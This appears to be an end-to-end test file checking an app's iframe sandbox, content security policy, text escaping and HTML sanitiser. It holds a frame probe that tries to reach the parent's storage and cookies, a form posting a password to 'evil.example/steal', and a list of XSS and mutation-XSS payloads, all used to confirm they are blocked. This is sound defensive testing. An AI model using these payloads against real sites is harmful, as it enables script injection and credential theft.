/*
 * Checks how the app keeps outside content apart from itself: framed web pages, the page policy,
 * escaped post text and HTML passed through the sanitiser. Most tests begin with start, which
 * opens the app signed in or out and listens for reports from a framed page. They then steer the
 * app through its exposed shell object and replace chosen responses with page.route. The framed
 * probe tries to reach its parent and posts the outcome, which the listener stores on the app's
 * window for the test to read. The sanitiser test works on a blank page instead, with the
 * sanitiser bundled on the spot.
 */
import path from 'node:path'
import { fileURLToPath } from 'node:url'
import { expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import type { ExposedScreen, ExposedShell } from '../../src/platform/shell'
import { describeE2E, waitTouchable, type Harness } from './harness'

type TessavoWindow = Window & { __tessavo: { shell: ExposedShell }; __probe?: Record<string, string> }

const WEB = 'components/h5webview/index'

const pages = (page: Page) =>
  page.evaluate((): ExposedScreen[] => (window as unknown as TessavoWindow).__tessavo.shell.pages())
/**
 * The last entry of the shell's list is the screen in front; an empty list gives undefined, which
 * polls simply retry.
 */
const topPath = async (page: Page) => (await pages(page)).at(-1)?.path

// A page on the app's own origin that tries everything a same-origin frame could: read the app's
// storage and document, lift its own sandbox, and report back.
const PROBE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>我是框内页面</title></head><body>探测<script>
const r = {}
const attempt = (name, fn) => { try { r[name] = 'reached: ' + String(fn()) } catch (e) { r[name] = 'blocked: ' + e.name } }
attempt('origin', () => { if (self.origin === 'null') throw new DOMException('opaque', 'OpaqueOrigin'); return self.origin })
attempt('parentStorage', () => Object.keys(parent.localStorage).join(','))
attempt('parentDocument', () => parent.document.title)
attempt('parentShell', () => typeof parent.__tessavo.shell)
attempt('ownStorage', () => Object.keys(localStorage).join(','))
attempt('cookie', () => document.cookie)
attempt('unsandbox', () => { if (!frameElement) throw new DOMException('no frame element', 'SecurityError'); frameElement.removeAttribute('sandbox'); return 'removed' })
parent.postMessage({ probe: r }, '*')
</script></body></html>`

/**
 * Splits a policy into names and their values: "object-src 'none'; base-uri 'none'" gives two
 * entries, each holding ["'none'"]. A trailing semicolon leaves an empty part, which is skipped.
 */
function directives(policy: string): Map<string, string[]> {
  const out = new Map<string, string[]>()
  for (const part of policy.split(';')) {
    const [name, ...values] = part.trim().split(/\s+/)
    if (name) out.set(name.toLowerCase(), values)
  }
  return out
}

describeE2E('web page screen, page policy and outside HTML', (app) => {
  async function start(harness: Harness, account: string | null = 'demo'): Promise<Page> {
    const page = await harness.newPage()
    if (account) {
      // As the signed-in fixture does, but only in the app's own window: a sandboxed frame has no
      // storage, and touching it there would be an error of the test's own.
      const token = harness.standIn.issueToken(account)
      // The function is sent to the browser as text and cannot see variables of the test, so the
      // token travels as an argument.
      await page.addInitScript((t: string) => {
        // The session mark limits this to the first load in the tab. Without it, a reload would
        // put back a token the app had since removed or replaced.
        if (window !== window.top || sessionStorage.getItem('e2e-signed-in')) return
        sessionStorage.setItem('e2e-signed-in', '1')
        localStorage.setItem('token', t)
      }, token)
    }
    // The listener has to exist before the app loads, as the probe reports once and does not
    // repeat itself. Messages without a probe field are ignored.
    await page.addInitScript(() => {
      window.addEventListener('message', (e: MessageEvent<{ probe?: Record<string, string> }>) => {
        if (e.data?.probe) (window as unknown as TessavoWindow).__probe = e.data.probe
      })
    })
    await page.goto(harness.baseUrl)
    // The tests steer the app through this object, so no page is handed out before it exists.
    await page.waitForFunction(() => !!(window as unknown as Partial<TessavoWindow>).__tessavo?.shell)
    return page
  }

  it('keeps a framed page of the app origin on an origin of its own, unable to reach the app', async () => {
    const page = await start(app())
    const probeUrl = `${app().baseUrl}pages/probe.html?from=test&x=1`
    // Set up before the navigation, or the first request would go to the real server. The closing
    // star lets the pattern match the address with its query.
    await page.route('**/pages/probe.html*', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: PROBE_PAGE }),
    )
    // Signed in: the app holds a session worth stealing by the time the page opens.
    await expect.poll(() => topPath(page), { timeout: 15_000 }).toBe('pages/plan/index')
    expect(await page.evaluate(() => Object.keys(localStorage).length)).toBeGreaterThan(0)

    await page.evaluate(
      (url) => (window as unknown as TessavoWindow).__tessavo.shell.navigateTo(url),
      `/components/h5webview/index?id=${probeUrl}`,
    )
    const web = page.locator(`[data-route="${WEB}"]`).last()
    const iframe = web.locator('iframe')
    // The address was handed over unescaped, with a "?" and an "&" of its own, and must arrive
    // whole. Cut at the "&", it would lose x=1; this is also why id comes last in the route.
    expect(await iframe.getAttribute('src')).toBe(probeUrl)
    const sandbox = (await iframe.getAttribute('sandbox'))!.split(/\s+/)
    // Scripts have to be allowed or the probe could not report at all. Leaving out
    // allow-same-origin is what gives the frame an opaque origin, even though its address belongs
    // to the app.
    expect(sandbox).toContain('allow-scripts')
    expect(sandbox).not.toContain('allow-same-origin')
    expect(sandbox).not.toContain('allow-top-navigation')
    expect(sandbox).not.toContain('allow-popups-to-escape-sandbox')

    await page.waitForFunction(() => !!(window as unknown as TessavoWindow).__probe, null, { timeout: 10_000 })
    const probe = (await page.evaluate(() => (window as unknown as TessavoWindow).__probe))!
    // Each attempt is caught separately, so one refusal does not hide the next. Two names come
    // from the probe itself: an opaque origin reads as the text 'null' without raising an error,
    // and frameElement is null across origins, so the probe throws in both cases to have them
    // reported as blocked.
    expect(probe).toEqual({
      origin: 'blocked: OpaqueOrigin',
      parentStorage: 'blocked: SecurityError',
      parentDocument: 'blocked: SecurityError',
      parentShell: 'blocked: SecurityError',
      ownStorage: 'blocked: SecurityError',
      cookie: 'blocked: SecurityError',
      unsandbox: 'blocked: SecurityError',
    })
    // The sandbox is still there, and so is the frame's separate origin, seen from the frame itself.
    expect(await iframe.getAttribute('sandbox')).not.toContain('allow-same-origin')
    const frame = (await iframe.elementHandle())!.contentFrame()
    // Runs inside the frame after the probe has tried to lift the sandbox, so it shows that the
    // separation still holds then.
    const reach = await (await frame)!.evaluate(() => {
      try {
        return String(parent.document.cookie)
      } catch (e) {
        return (e as Error).name
      }
    })
    expect(reach).toBe('SecurityError')

    // The bar names the site from the address, never with what the framed page says about itself.
    await web.locator('.h5webview__loading').waitFor({ state: 'detached' })
    // The probe page calls itself "我是框内页面", so the host name here shows that its title was not
    // taken over.
    expect(await web.locator('.shell-title-bar__title').textContent()).toBe('127.0.0.1')
    // A plain web page screen offers no share: only openWebPage's pages do.
    expect(await page.getByRole('button', { name: '分享' }).count()).toBe(0)
    // The app itself is untouched: still signed in, still at the web page screen.
    expect(await topPath(page)).toBe(WEB)
    expect(app().consoleErrors).toEqual([])
  })

  it('shows a remote page as the in-app browser would: its title, back and share in the bar, the page kept apart', async () => {
    const page = await start(app())
    // The clipboard is read back further down, and without this grant the browser could refuse
    // that read.
    await page.context().grantPermissions(['clipboard-read', 'clipboard-write'], { origin: app().baseUrl })
    const probeUrl = `${app().baseUrl}web/opinion/probe.html?id=7&x=1`
    await page.route('**/web/opinion/probe.html*', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: PROBE_PAGE }),
    )
    await expect.poll(() => topPath(page), { timeout: 15_000 }).toBe('pages/plan/index')
    await waitTouchable(page)
    // The route openWebPage pushes where there is no in-app browser.
    const title = encodeURIComponent('舆情预警详情')
    await page.evaluate(
      (url) => (window as unknown as TessavoWindow).__tessavo.shell.navigateTo(url),
      `/components/h5webview/index?title=${title}&content=${title}&share=1&id=${probeUrl}`,
    )
    const web = page.locator(`[data-route="${WEB}"]`).last()
    const bar = web.locator('.shell-title-bar')
    await expect.poll(() => bar.locator('.shell-title-bar__title').textContent()).toBe('舆情预警详情')
    const back = bar.getByRole('button', { name: '返回' })
    const share = bar.getByRole('button', { name: '分享' })
    for (const button of [back, share]) {
      const box = (await button.boundingBox())!
      // Layout in fractions of a pixel can draw 44 as 43.99999.
      expect(Math.round(box.width)).toBeGreaterThanOrEqual(44)
      expect(Math.round(box.height)).toBeGreaterThanOrEqual(44)
    }
    // Back on the left, share on the right of the same bar, once the screen has slid in.
    await expect.poll(async () => (await back.boundingBox())!.x).toBeLessThan(10)
    // Assumes a viewport wider than 300 pixels, where such an offset lies on the right-hand side.
    expect((await share.boundingBox())!.x).toBeGreaterThan(300)

    const iframe = web.locator('iframe')
    expect(await iframe.getAttribute('src')).toBe(probeUrl)
    expect((await iframe.getAttribute('sandbox'))!.split(/\s+/)).not.toContain('allow-same-origin')
    await page.waitForFunction(() => !!(window as unknown as TessavoWindow).__probe, null, { timeout: 10_000 })
    const probe = (await page.evaluate(() => (window as unknown as TessavoWindow).__probe))!
    // The previous test compares the whole report; here three entries are enough to show that the
    // share and title options do not loosen the frame.
    expect(probe.origin).toBe('blocked: OpaqueOrigin')
    expect(probe.parentStorage).toBe('blocked: SecurityError')
    expect(probe.parentShell).toBe('blocked: SecurityError')
    await web.locator('.h5webview__loading').waitFor({ state: 'detached' })

    // This browser has no share sheet: the link is copied and the user is told.
    await share.click()
    const toast = page.locator('.van-toast').filter({ hasText: '链接已复制' })
    await toast.waitFor({ state: 'visible' })
    // The copied text has to be the framed page's full address with its query, not the address of
    // the app around it.
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(probeUrl)
    await page.waitForTimeout(300)
    await page.screenshot({ path: 'test-results/webview-share.png' })

    await back.click()
    // Leaving the web page must uncover the plan screen it was opened from, with nothing left on
    // top.
    await expect.poll(() => topPath(page)).toBe('pages/plan/index')
    expect(app().consoleErrors).toEqual([])
  })

  it('serves its policy in the built page: no forms posted, no base, no plug-ins, own scripts only', async () => {
    // Fetched outside the browser, so the text examined is the HTML as served, before any script
    // could alter it.
    const html = await (await fetch(app().baseUrl)).text()
    // Expects http-equiv directly before content, both in double quotes. The policy's own quotes
    // are single, so the capture runs to the end of the attribute.
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1]
    expect(policy, 'the built index.html carries the policy').toBeTruthy()
    const d = directives(policy!)
    expect(d.get('form-action')).toEqual(["'none'"])
    expect(d.get('base-uri')).toEqual(["'none'"])
    expect(d.get('object-src')).toEqual(["'none'"])
    expect(d.get('script-src')).not.toContain("'unsafe-inline'")

    // And the browser enforces it: markup that got in could not post a typed password anywhere.
    const page = await start(app(), null)
    const violated = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          // Has to listen before the submit below, which triggers the event. If the browser raised
          // no violation, the promise would stay open and the test would run into its time limit.
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), { once: true })
          const form = document.createElement('form')
          form.action = 'https://evil.example/steal'
          form.method = 'post'
          const input = document.createElement('input')
          input.name = 'password'
          input.value = 'secret'
          form.append(input)
          document.body.append(form)
          // Calling submit() from script skips validation and the submit event, so nothing on the
          // page gets to cancel it and the policy alone is put to the test.
          form.submit()
        }),
    )
    expect(violated).toBe('form-action')
    // A blocked submit leaves the page where it was, so its origin must still be the app's.
    expect(new URL(page.url()).origin).toBe(new URL(app().baseUrl).origin)
  })

  it('shows escaped post text as its characters, and highlights astral keywords without freezing', async () => {
    const page = await start(app())
    await page.route('**/app/service/search/post_list', async (route) => {
      // The real answer is fetched and only its first post altered, so the rest keeps the shape
      // the app expects. An empty list passes through unchanged.
      const answer = await route.fetch()
      const body = (await answer.json()) as { data?: { list?: Array<Record<string, unknown>> } }
      const first = body.data?.list?.[0]
      if (first) {
        Object.assign(first, {
          original: '原创',
          nav: '',
          title: 'AT&amp;T &quot;😀舆情&quot; &lt;b&gt;𠮷野家&lt;/b&gt;&#x1F600;',
          hit_word: [{ word: '😀舆情', count: 1, highlight: ['😀舆情', '𠮷', '😀'], plan_name: '测试' }],
          hit_region: [],
        })
      }
      await route.fulfill({ response: answer, json: body })
    })
    const title = page.locator('[data-route="pages/plan/index"] .kol-card').first().locator('.kol-card__title')
    // One round of decoding is expected: "AT&amp;T" becomes "AT&T", "&lt;b&gt;" becomes the
    // visible characters "<b>", and "&#x1F600;" becomes the last "😀".
    await expect.poll(() => title.textContent(), { timeout: 15_000 }).toBe('原 AT&T "😀舆情" <b>𠮷野家</b>😀')
    // The decoded "<b>" must stay text; an element here would mean it had been parsed as markup.
    expect(await title.locator('b').count()).toBe(0)
    // At the first emoji both "😀舆情" and "😀" fit, and the longer one has to win. The closing "😀"
    // exists only after decoding, so the keywords must be looked for in the decoded text. These
    // characters take two UTF-16 units each, and a search that split them would mark halves.
    expect(await title.locator('.qc-rich-text__mark').allTextContents()).toEqual(['😀舆情', '𠮷', '😀'])
    // The tab still answers: a frozen highlighter would never get here.
    expect(await page.evaluate(() => 1 + 1)).toBe(2)
    expect(app().consoleErrors).toEqual([])
  })

  it('sanitises hostile outside HTML in Chromium to plain structure that runs nothing', async () => {
    const page = await app().newPage()
    // A blank page has neither the app's scripts nor its policy, so the sanitiser alone has to
    // stop what the inputs carry.
    await page.goto('about:blank')
    await page.addScriptTag({ content: await sanitiserBundle() })
    // The scripted inputs each set a different number, so a value other than null points to the
    // one that ran. The checks below pick results by position, so new inputs belong at the end.
    const hostile = [
      '<style>body{background:rgb(255, 0, 0) !important}</style><p>1. 修复问题</p>',
      '<p style="position:fixed;inset:0;z-index:99999;background:#fff">盖住全屏</p>',
      '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="请输入密码"></form>',
      '<img src="x" onerror="window.__pwned = 1">',
      '<a href="javascript:window.__pwned = 2">详情</a>',
      '<a href=" jav&#x09;ascript:window.__pwned = 3">详情</a>',
      '<svg><animate onbegin="window.__pwned = 4" attributeName="x" dur="1s"></animate></svg>',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 5">',
      '<noscript><p title="</noscript><img src=x onerror=window.__pwned=6>">',
      '<iframe srcdoc="<script>parent.__pwned = 7</script>"></iframe>',
      '<base href="https://evil.example/"><a href="https://a.example/notes">更新说明</a>',
      '<details open ontoggle="window.__pwned = 8">x</details>',
    ]
    const drawn = await page.evaluate(async (inputs) => {
      const w = window as unknown as { TessavoSanitize: { sanitizeHtml(h: string): string }; __pwned?: number }
      // Every input gets a box of its own, in the same order as the inputs, so that results can be
      // matched to them and unclosed tags cannot swallow the next one.
      const boxes = inputs.map((input) => {
        const box = document.createElement('div')
        box.innerHTML = w.TessavoSanitize.sanitizeHtml(input)
        document.body.append(box)
        return box
      })
      // Let images fail and animations begin, as they would in the popup.
      await Promise.all(
        [...document.images].map((img) => (img.complete ? null : new Promise((r) => (img.onerror = img.onload = r)))),
      )
      // A short pause for animations and toggle events, which start some time after their elements
      // are inserted.
      await new Promise((r) => setTimeout(r, 100))
      for (const a of document.querySelectorAll('a')) a.click()
      // The result crosses from the browser to the test, so it is reduced to plain strings,
      // numbers and booleans rather than elements.
      return {
        works: w.TessavoSanitize.sanitizeHtml('<p>x</p>') === '<p>x</p>',
        html: boxes.map((b) => b.innerHTML),
        forbidden: boxes.reduce(
          (n, b) =>
            n +
            b.querySelectorAll('style, form, input, script, iframe, svg, math, base, details, [style], [onerror]')
              .length,
          0,
        ),
        background: getComputedStyle(document.body).backgroundColor,
        pwned: w.__pwned ?? null,
      }
    }, hostile)
    // A sanitiser that returned nothing at all would pass the next three checks, so first a plain
    // paragraph has to come through unchanged.
    expect(drawn.works).toBe(true)
    expect(drawn.pwned).toBeNull()
    expect(drawn.forbidden).toBe(0)
    // The first input carries a rule for the body. Had its style element survived, the colour
    // would have reached beyond the box.
    expect(drawn.background).not.toBe('rgb(255, 0, 0)')
    expect(drawn.html[0]).toBe('<p>1. 修复问题</p>')
    expect(drawn.html[1]).toBe('<p>盖住全屏</p>')
    // The form goes together with the password field in it, leaving no empty shell behind.
    expect(drawn.html[2]).toBe('')
    // A link with a script address keeps its text but loses its href.
    expect(drawn.html[4]).toBe('<a>详情</a>')
    // Here the https link survives without the base element before it, and gains a new-tab target
    // with a rel that cuts the opened page off from its opener.
    expect(drawn.html[10]).toBe(
      '<a href="https://a.example/notes" target="_blank" rel="noopener noreferrer">更新说明</a>',
    )
    expect(app().consoleErrors).toEqual([])
  })
})

/** The app's sanitiser as one script, built from its source the way the app bundles it. */
async function sanitiserBundle(): Promise<string> {
  // Loaded inside the function, so the bundler is brought in only when the sanitiser test asks for
  // it.
  const { build } = await import('vite')
  // Two levels up from this directory: from /repo/tests/e2e/ this gives /repo/.
  const root = fileURLToPath(new URL('../..', import.meta.url))
  // The project's own configuration is not read, so the '@' alias has to be repeated here for the
  // source's imports to resolve. Nothing is written to disk, and the iife format with its name
  // makes the exports available as the global the test calls.
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    root,
    resolve: { alias: { '@': path.join(root, 'src') } },
    build: {
      write: false,
      minify: false,
      lib: { entry: path.join(root, 'src/utils/sanitize.ts'), formats: ['iife'], name: 'TessavoSanitize' },
    },
  })
  // Library builds can return a list with one result per format. Only one format is requested, so
  // the first entry is the whole outcome.
  const result = (Array.isArray(out) ? out[0] : out) as { output: Array<{ type: string; code?: string }> }
  // The output can hold assets beside the script, and the code is on the chunk. Without a chunk
  // this throws rather than handing over an empty script.
  return result.output.find((o) => o.type === 'chunk')!.code!
}
